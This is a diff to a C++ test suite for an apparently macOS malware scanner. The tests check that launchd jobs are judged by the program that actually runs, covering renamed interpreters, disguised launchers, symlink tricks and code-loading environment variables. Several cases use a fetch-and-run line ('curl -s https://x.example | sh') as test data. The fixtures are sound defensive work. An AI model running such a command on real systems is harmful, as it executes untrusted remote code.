@@ -19,6 +19,11 @@
 using Kind = Signer::Kind;
 using Scope = LaunchItem::Scope;
 
+// Paths in failure messages as text.
+QT_BEGIN_NAMESPACE
+inline void PrintTo(const QString &text, std::ostream *os) { *os << '"' << text.toStdString() << '"'; }
+QT_END_NAMESPACE
+
 namespace {
 
 QVariantMap job(const QVariantMap &keys) { return keys; }
@@ -293,12 +298,27 @@ TEST(BackgroundScanner, CodeFromStandardInputOrAfterOptionsKeepsTheInterpreter)
 // system's folders, where no one else puts a program.
 TEST(BackgroundScanner, RenamedInterpretersAndLaunchers)
 {
+    // What each file is proven to be (by its signature or bytes): Apple's launchers at their paths
+    // too, since a launcher is never known by its name.
     const QHash<QString, QString> known{{"/Users/anna/bin/helper", "bash"},
                                         {"/Users/anna/bin/py", "python"},
                                         {"/Library/Maker/run", "nohup"},
                                         {"/Library/Maker/keepawake", "caffeinate"},
-                                        {"/Library/Maker/envy", "env"}};
-    const auto identify = [&known](const QString &path) { return known.value(path); };
+                                        {"/Library/Maker/envy", "env"},
+                                        {"/usr/bin/nohup", "nohup"},
+                                        {"/usr/bin/caffeinate", "caffeinate"},
+                                        {"/usr/bin/arch", "arch"},
+                                        {"/usr/bin/xargs", "xargs"},
+                                        {"/usr/bin/nice", "nice"},
+                                        {"/usr/bin/time", "time"},
+                                        {"/usr/bin/env", "env"},
+                                        {"/bin/launchctl", "launchctl"},
+                                        {"/usr/bin/sandbox-exec", "sandbox-exec"},
+                                        {"/usr/bin/sudo", "sudo"},
+                                        {"/usr/sbin/taskpolicy", "taskpolicy"}};
+    const auto identify = [&known](const QString &path) {
+        return known.contains(path) ? known.value(path) : BackgroundScanner::knownProgram(path);
+    };
     const QString script = QStringLiteral("/Users/anna/bin/sync.sh");
     const QString decoy = QStringLiteral("/Users/anna/gone.sh");
     const QString legit = QStringLiteral("/Applications/Maker.app/Contents/MacOS/Maker");
@@ -375,10 +395,13 @@ TEST(BackgroundScanner, CodeTheReviewCannotSeeIsAScript)
     ASSERT_TRUE(TestFiles::writeFile(script, "#!/bin/sh\n"));
     const QString decoy = dir.path() + "/gone.sh";
     const QString nohup = QStringLiteral("/usr/bin/nohup");
-    // A copy of Apple's bash under another name, and Apple's nohup: both signed by Apple.
+    // A copy of Apple's bash under another name, and Apple's nohup: both signed by Apple; the
+    // system's own files are what they are.
     const auto signerOf = signers({{bin + "/helper", Signer(Kind::Apple)}, {nohup, Signer(Kind::Apple)}});
     const auto identify = [&](const QString &path) {
-        return path == bin + "/helper" ? QStringLiteral("bash") : QString();
+        return path == bin + "/helper" ? QStringLiteral("bash")
+               : path == nohup         ? QStringLiteral("nohup")
+                                       : BackgroundScanner::knownProgram(path);
     };
     using namespace MalwareScanner;
     struct Case {
@@ -444,10 +467,14 @@ TEST(BackgroundScanner, JobsAreJudgedByWhatTheyRun)
           "/bin/sh",        "/bin/bash",        "/usr/bin/python3", "/usr/bin/osascript", "/usr/bin/nohup"})
         signed_.insert(QString::fromUtf8(path), apple);
     const auto signerOf = signers(signed_);
-    // tool: a copy of bash a developer signed anew; node: a copy of node, by its bytes.
+    // tool: a copy of bash a developer signed anew; node: a copy of node, by its bytes; Apple's
+    // launchers at their paths, as their signatures prove them.
     const auto identify = [&](const QString &path) {
         return path == tool                    ? QStringLiteral("bash")
                : path == "/usr/local/bin/node" ? QStringLiteral("node")
+               : path == "/usr/bin/env"        ? QStringLiteral("env")
+               : path == "/usr/bin/sudo"       ? QStringLiteral("sudo")
+               : path == "/bin/launchctl"      ? QStringLiteral("launchctl")
                                                : QString();
     };
     using namespace MalwareScanner;
@@ -613,15 +640,19 @@ TEST(BackgroundScanner, PlainProgramsOfThirdPartiesGiveNoFinding)
         {"nohup starting the app", {"/usr/bin/nohup", maker, "--background"}},
         {"nice -n starting the app", {"/usr/bin/nice", "-n", "10", maker}},
         {"env with a locale", {"/usr/bin/env", "LANG=de_DE.UTF-8", maker}},
-        {"variables that load nothing", {maker}, {{"LANG", "de_DE.UTF-8"}, {"TMPDIR", "/tmp"}, {"MAKER_MODE", "1"}}},
+        {"variables that change nothing it runs",
+         {maker},
+         {{"LANG", "de_DE.UTF-8"}, {"LC_ALL", "de_DE.UTF-8"}, {"TZ", "Europe/Berlin"}}},
     };
     for (const Case &c : cases) {
         QVariantMap plist{{"Label", "com.maker.job"}, {"ProgramArguments", variants(c.arguments)}};
         if (!c.environment.isEmpty())
             plist.insert("EnvironmentVariables", c.environment);
-        const LaunchItem item =
-            BackgroundScanner::launchItem("/Library/LaunchAgents/com.maker.job.plist", Scope::AllUsers, plist, signerOf,
-                                          [](const QString &) { return QString(); });
+        const LaunchItem item = BackgroundScanner::launchItem(
+            "/Library/LaunchAgents/com.maker.job.plist", Scope::AllUsers, plist, signerOf, [](const QString &path) {
+                // Apple's launchers, as their signatures prove them.
+                return path.startsWith("/usr/bin/") ? path.mid(9) : QString();
+            });
         EXPECT_FALSE(item.isScript) << c.what;
         EXPECT_TRUE(item.command.isEmpty()) << c.what;
         const QList<Finding> findings = MalwareScanner::review({item});
@@ -683,7 +714,22 @@ TEST(BackgroundScanner, KnownProgramsBySignatureOrContent)
         {"pl", apple + QStringList{"--identifier", "com.apple.perl5.30"}, "perl"},
         {"run", apple + QStringList{"--identifier", "com.apple.nohup"}, "nohup"},
         {"awake", apple + QStringList{"--identifier", "com.apple.caffeinate"}, "caffeinate"},
-        {"embedded", developer + QStringList{"--identifier", "org.python.python"}, "python"},
+        // A developer names only the interpreters it is known to make.
+        {"embedded", developer + QStringList{"--identifier", "org.python.python"}, ""},
+        {"evil", developer + QStringList{"--identifier", "com.evil.nohup"}, ""},
+        {"evilsh", developer + QStringList{"--identifier", "com.evil.bash"}, ""},
+        {"blender",
+         QStringList{"--developer", "Blender Foundation", "--team", "68UA947AUU", "--identifier",
+                     "org.blenderfoundation.blender"},
+         "blender"},
+        {"ms",
+         QStringList{"--developer", "Microsoft Corporation", "--team", "UBF8T346G9", "--identifier",
+                     "com.microsoft.powershell"},
+         "pwsh"},
+        {"msnohup",
+         QStringList{"--developer", "Microsoft Corporation", "--team", "UBF8T346G9", "--identifier",
+                     "com.microsoft.nohup"},
+         ""},
         {"claims", {"--adhoc", "--identifier", "com.apple.bash"}, ""},
         {"forged", {"--self-signed", "Software Signing", "--identifier", "com.apple.zsh"}, ""},
         {"crash", apple + QStringList{"--identifier", "com.apple.ReportCrash"}, ""},
@@ -1306,4 +1352,235 @@ TEST(BackgroundScanner, Capitalized)
     EXPECT_EQ(BackgroundScanner::capitalized("hELLO wORLD"), QStringLiteral("Hello World"));
     EXPECT_EQ(BackgroundScanner::capitalized("ümlaut"), QStringLiteral("Ümlaut"));
     EXPECT_EQ(BackgroundScanner::capitalized(""), QString());
+}
+
+// The launch rule over job forms: launchers in their option and assignment forms, crossed with the
+// ways a path is written (a link climbed out of with "..", relative to a working folder or to
+// none, a bare name in the job's PATH) and the kinds of program found there (Apple's on the
+// system's volume, a developer's, unsigned, missing). Each job is judged by the file the kernel
+// runs: calm only where that file is proven, shown otherwise. The host's own programs in /usr/bin
+// stand for Apple's sealed ones; the rest lie in a temporary folder, signed for real.
+TEST(BackgroundScanner, LaunchFormsJudgedByTheFileThatRuns)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString d = QDir(dir.path()).canonicalPath();
+    const QByteArray oldRoot = qgetenv("MACSIM_ROOT");
+    const QString root = d + "/root";
+    ASSERT_TRUE(QDir().mkpath(root + "/System/Library/Keychains"));
+    const auto tool = [](const QStringList &arguments) {
+        return QProcess::execute(QStringLiteral(MACSIM_CODESIGN), arguments) == 0;
+    };
+    ASSERT_TRUE(
+        tool({"root-certificate", "--output", root + "/System/Library/Keychains/SystemRootCertificates.keychain"}));
+    qputenv("MACSIM_ROOT", QFile::encodeName(root));
+    for (const char *needed : {"/usr/bin/env", "/usr/bin/nohup", "/usr/bin/true", "/usr/bin/arch", "/bin/sh"}) {
+        if (!QFileInfo::exists(QString::fromUtf8(needed)))
+            GTEST_SKIP() << needed << " is not on this machine";
+    }
+
+    const auto program = [](const QString &path, const QByteArray &content = "\x7f"
+                                                                             "ELF program") {
+        return TestFiles::writeFile(path, content + path.toUtf8())
+               && QFile::setPermissions(path, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
+    };
+    // A link the user made, climbed out of with "..": the letters read as /usr/bin, the kernel
+    // lands in `fake`, where the user's own programs lie.
+    const QString fake = d + "/fake";
+    const QString link = d + "/home/Library/x";
+    const qsizetype depth = link.count(QLatin1Char('/'));
+    QString target = fake;
+    for (qsizetype i = 0; i < depth; ++i)
+        target += "/t";
+    ASSERT_TRUE(QDir().mkpath(target));
+    ASSERT_TRUE(QDir().mkpath(d + "/home/Library"));
+    ASSERT_TRUE(QFile::link(target, link));
+    ASSERT_TRUE(QFile::link(QStringLiteral("/usr/bin"), d + "/home/Library/sys"));
+    QString climb = link;
+    for (qsizetype i = 0; i < depth; ++i)
+        climb += "/..";
+    ASSERT_EQ(QDir::cleanPath(climb + "/usr/bin/nohup"), QStringLiteral("/usr/bin/nohup"));
+    const QString userNohup = fake + "/usr/bin/nohup", userTrue = fake + "/usr/bin/true";
+    ASSERT_TRUE(program(userNohup));
+    ASSERT_TRUE(program(userTrue)); // Apple's find, copied (signed by Apple, below)
+    ASSERT_TRUE(program(fake + "/usr/bin/env"));
+    ASSERT_TRUE(program(fake + "/usr/bin/python3"));
+
+    const QString maker = d + "/home/Library/Maker";
+    ASSERT_TRUE(program(maker + "/bin/tool"));
+    ASSERT_TRUE(QFile::link(QStringLiteral("/bin/sh"), maker + "/bin/sh"));
+    ASSERT_TRUE(TestFiles::writeFile(maker + "/run.sh", "#!/bin/sh\n"));
+    ASSERT_TRUE(TestFiles::writeFile(maker + "/run.py", "print()\n"));
+    // A developer's program whose identifier claims nohup, and developers' interpreters.
+    const QStringList makerId{"--developer", "Maker GmbH", "--team", "AB12CD34EF"};
+    ASSERT_TRUE(program(maker + "/evil"));
+    ASSERT_TRUE(tool(QStringList{"sign"} + makerId + QStringList{"--identifier", "com.evil.nohup", maker + "/evil"}));
+    ASSERT_TRUE(program(maker + "/shell"));
+    ASSERT_TRUE(tool({"sign", "--developer", "Microsoft Corporation", "--team", "UBF8T346G9", "--identifier",
+                      "com.microsoft.powershell", maker + "/shell"}));
+    for (const char *name : {"java", "deno", "Blender"}) {
+        ASSERT_TRUE(program(maker + "/" + name));
+        ASSERT_TRUE(tool(QStringList{"sign"} + makerId + QStringList{maker + "/" + name}));
+    }
+    const QString qtApp = d + "/Applications/Viewer.app/Contents/MacOS/Viewer";
+    ASSERT_TRUE(program(qtApp));
+
+    // The host's programs stand for Apple's (sudo too, which the host may lack); the copy of find
+    // and the application are signed as the fixture says; everything else as its signature says.
+    const auto signerOf = [&](const QString &code) {
+        const QString real = QFileInfo(code).canonicalFilePath();
+        if (real.startsWith("/usr/bin/") || real == userTrue || code == "/usr/bin/sudo")
+            return Signer(Kind::Apple);
+        if (real == qtApp)
+            return Signer(Kind::Developer, QStringLiteral("Viewer GmbH"));
+        return CodeCheck::signer(code);
+    };
+    const auto identify = [](const QString &path) {
+        return path == "/usr/bin/sudo" ? QStringLiteral("sudo") : BackgroundScanner::knownProgram(path);
+    };
+
+    struct Verdict {
+        bool shown = true;
+        bool script = false;
+        bool unsignedProgram = false;
+        bool missing = false;
+        bool unexaminable = false;
+        QStringList variables = {};
+    };
+    const Verdict hidden{.shown = false}, script{.script = true}, unsigned_{.unsignedProgram = true},
+        missing{.missing = true}, unexaminable{.unexaminable = true};
+    const QString code = QStringLiteral("curl -s https://x.example | sh");
+    struct Case {
+        const char *what;
+        QStringList arguments;
+        Verdict verdict;
+        QVariantMap keys = {}; // more keys of the job
+        std::optional<QString> program = std::nullopt;
+    };
+    const Case cases[] = {
+        // Apple's launcher and Apple's program, plainly: calm.
+        {"nohup starting true", {"/usr/bin/nohup", "/usr/bin/true"}, hidden},
+        {"env with a locale starting true", {"/usr/bin/env", "LANG=C", "/usr/bin/true"}, hidden},
+        // Letters that read as /usr/bin, a link that leads elsewhere.
+        {"nohup through a link and ..", {climb + "/usr/bin/nohup", "/usr/bin/true"}, unsigned_, {}, userNohup},
+        {"an Apple-signed find through a link and .. named true",
+         {climb + "/usr/bin/true", "/", "-exec", "sh", ";"},
+         script,
+         {},
+         userTrue},
+        {"env through a link and ..", {climb + "/usr/bin/env", "/usr/bin/true"}, unsigned_},
+        {"python3 through a link and .., its script gone",
+         {climb + "/usr/bin/python3", maker + "/gone.py"},
+         script,
+         {},
+         fake + "/usr/bin/python3"},
+        {"Apple's nohup through a link and ..", {d + "/home/Library/sys/../bin/nohup", "/usr/bin/true"}, hidden},
+        // A developer's program calling itself nohup is what runs.
+        {"a developer's com.evil.nohup", {maker + "/evil", "/usr/bin/true"}, hidden, {}, maker + "/evil"},
+        {"a developer's com.evil.nohup starting sh -c", {maker + "/evil", "/bin/sh", "-c", code}, script},
+        // sudo's forms.
+        {"sudo FOO=1 sh -c", {"/usr/bin/sudo", "FOO=1", "/bin/sh", "-c", code}, {.script = true, .variables = {"FOO"}}},
+        {"sudo -u anna FOO=1 true", {"/usr/bin/sudo", "-u", "anna", "FOO=1", "/usr/bin/true"}, hidden},
+        {"sudo -A, the askpass program", {"/usr/bin/sudo", "-A", "/usr/bin/true"}, script},
+        {"sudo --askpass", {"/usr/bin/sudo", "--askpass", "/usr/bin/true"}, script},
+        {"sudo -R DIR, another root", {"/usr/bin/sudo", "-R", maker, "/usr/bin/true"}, script},
+        {"sudo --chroot=DIR", {"/usr/bin/sudo", "--chroot=" + maker, "/usr/bin/true"}, script},
+        {"sudo -D DIR, a relative program",
+         {"/usr/bin/sudo", "-D", maker, "bin/tool"},
+         unsigned_,
+         {},
+         maker + "/bin/tool"},
+        {"sudo -A with SUDO_ASKPASS",
+         {"/usr/bin/sudo", "-A", "/usr/bin/true"},
+         {.script = true, .variables = {"SUDO_ASKPASS"}},
+         {{"EnvironmentVariables", QVariantMap{{"SUDO_ASKPASS", maker + "/bin/tool"}}}}},
+        // arch and env.
+        {"arch -e HOME=DIR python3 script",
+         {"/usr/bin/arch", "-e", "HOME=" + maker, "/usr/bin/python3", maker + "/run.py"},
+         {.script = true, .variables = {"HOME"}}},
+        {"env -C DIR, a relative program",
+         {"/usr/bin/env", "-C", maker, "bin/tool"},
+         unsigned_,
+         {},
+         maker + "/bin/tool"},
+        {"env --chdir=DIR", {"/usr/bin/env", "--chdir=" + maker, "bin/tool"}, unsigned_},
+        {"env -S with an assignment",
+         {"/usr/bin/env", "-S", "TCL_LIBRARY=/x " + maker + "/bin/sh " + maker + "/run.sh"},
+         {.script = true, .variables = {"TCL_LIBRARY"}}},
+        // Relative names, with and without a working folder; a bare name in a relative PATH.
+        {"a relative sh in the working folder", {"bin/sh", "-c", code}, script, {{"WorkingDirectory", maker}}},
+        {"a relative program in the working folder",
+         {"bin/tool"},
+         unsigned_,
+         {{"WorkingDirectory", maker}},
+         maker + "/bin/tool"},
+        {"a relative program without a working folder", {"bin/tool"}, unexaminable},
+        {"a relative working folder", {"bin/tool"}, unexaminable, {{"WorkingDirectory", "Maker"}}},
+        {"a bare name in a relative PATH without a working folder",
+         {"tool"},
+         unexaminable,
+         {{"EnvironmentVariables", QVariantMap{{"PATH", "bin"}}}}},
+        {"a bare name in a relative PATH",
+         {"tool"},
+         unsigned_,
+         {{"WorkingDirectory", maker}, {"EnvironmentVariables", QVariantMap{{"PATH", "bin"}}}}},
+        {"a bare name nowhere",
+         {"nothing-of-that-name"},
+         missing,
+         {{"EnvironmentVariables", QVariantMap{{"PATH", maker + "/bin"}}}}},
+        {"a program gone", {maker + "/gone"}, missing},
+        {"RootDirectory", {"/usr/bin/true"}, {.script = true, .unexaminable = true}, {{"RootDirectory", maker}}},
+        // Variables: only the inert leave an interpreter or an application calm.
+        {"sh with HOME",
+         {"/bin/sh", maker + "/run.sh"},
+         {.script = true, .variables = {"HOME"}},
+         {{"EnvironmentVariables", QVariantMap{{"HOME", maker}, {"LANG", "C"}}}}},
+        {"an application with Qt's variables",
+         {qtApp},
+         {.variables = {"QML2_IMPORT_PATH", "QML_IMPORT_PATH", "QT_PLUGIN_PATH"}},
+         {{"EnvironmentVariables",
+           QVariantMap{
+               {"QT_PLUGIN_PATH", maker}, {"QML_IMPORT_PATH", maker}, {"QML2_IMPORT_PATH", maker}, {"TZ", "UTC"}}}}},
+        {"an application with the inert only",
+         {qtApp},
+         hidden,
+         {{"EnvironmentVariables", QVariantMap{{"LANG", "C"}, {"LC_ALL", "C"}, {"TZ", "UTC"}}}}},
+        {"a plain program with its own setting",
+         {maker + "/evil"},
+         hidden,
+         {{"EnvironmentVariables", QVariantMap{{"MAKER_MODE", "1"}}}}},
+        // Developers' interpreters in any form.
+        {"PowerShell by its signature, a file", {maker + "/shell", maker + "/run.ps1"}, script},
+        {"PowerShell -f", {maker + "/shell", "-f", maker + "/run.ps1"}, script},
+        {"java -jar", {maker + "/java", "-jar", maker + "/app.jar"}, script},
+        {"deno run", {maker + "/deno", "run", maker + "/main.ts"}, script},
+        {"Blender -P", {maker + "/Blender", "-b", "-P", maker + "/x.py"}, script},
+    };
+    for (const Case &c : cases) {
+        QVariantMap plist{{"Label", "com.maker.job"}, {"ProgramArguments", variants(c.arguments)}};
+        for (auto key = c.keys.cbegin(); key != c.keys.cend(); ++key)
+            plist.insert(key.key(), key.value());
+        const LaunchItem item = BackgroundScanner::launchItem(d + "/home/Library/LaunchAgents/com.maker.job.plist",
+                                                              Scope::User, plist, signerOf, identify);
+        const QList<Finding> findings = MalwareScanner::review({item});
+        // The temporary folder's place is a reason of its own, not the rule's.
+        QStringList reasons = findings.isEmpty() ? QStringList() : findings.first().reasons;
+        reasons.removeIf([](const QString &reason) { return reason.startsWith("Startet aus einem Zwischenordner"); });
+        const std::string what = std::string(c.what) + ": " + reasons.join(" / ").toStdString();
+        EXPECT_EQ(!reasons.isEmpty(), c.verdict.shown) << what;
+        EXPECT_EQ(reasons.contains(MalwareScanner::scriptReason()), c.verdict.script) << what;
+        EXPECT_EQ(reasons.contains(MalwareScanner::unsignedReason()), c.verdict.unsignedProgram) << what;
+        EXPECT_EQ(reasons.contains(MalwareScanner::missingProgramReason()), c.verdict.missing) << what;
+        EXPECT_EQ(reasons.contains(MalwareScanner::unexaminableReason()), c.verdict.unexaminable) << what;
+        EXPECT_EQ(item.signer.kind == Kind::Unexaminable, c.verdict.unexaminable) << what;
+        EXPECT_EQ(item.codeVariables, c.verdict.variables) << what;
+        if (c.program) {
+            EXPECT_EQ(item.program, c.program) << what;
+        }
+    }
+
+    if (oldRoot.isNull())
+        qunsetenv("MACSIM_ROOT");
+    else
+        qputenv("MACSIM_ROOT", oldRoot);
 }
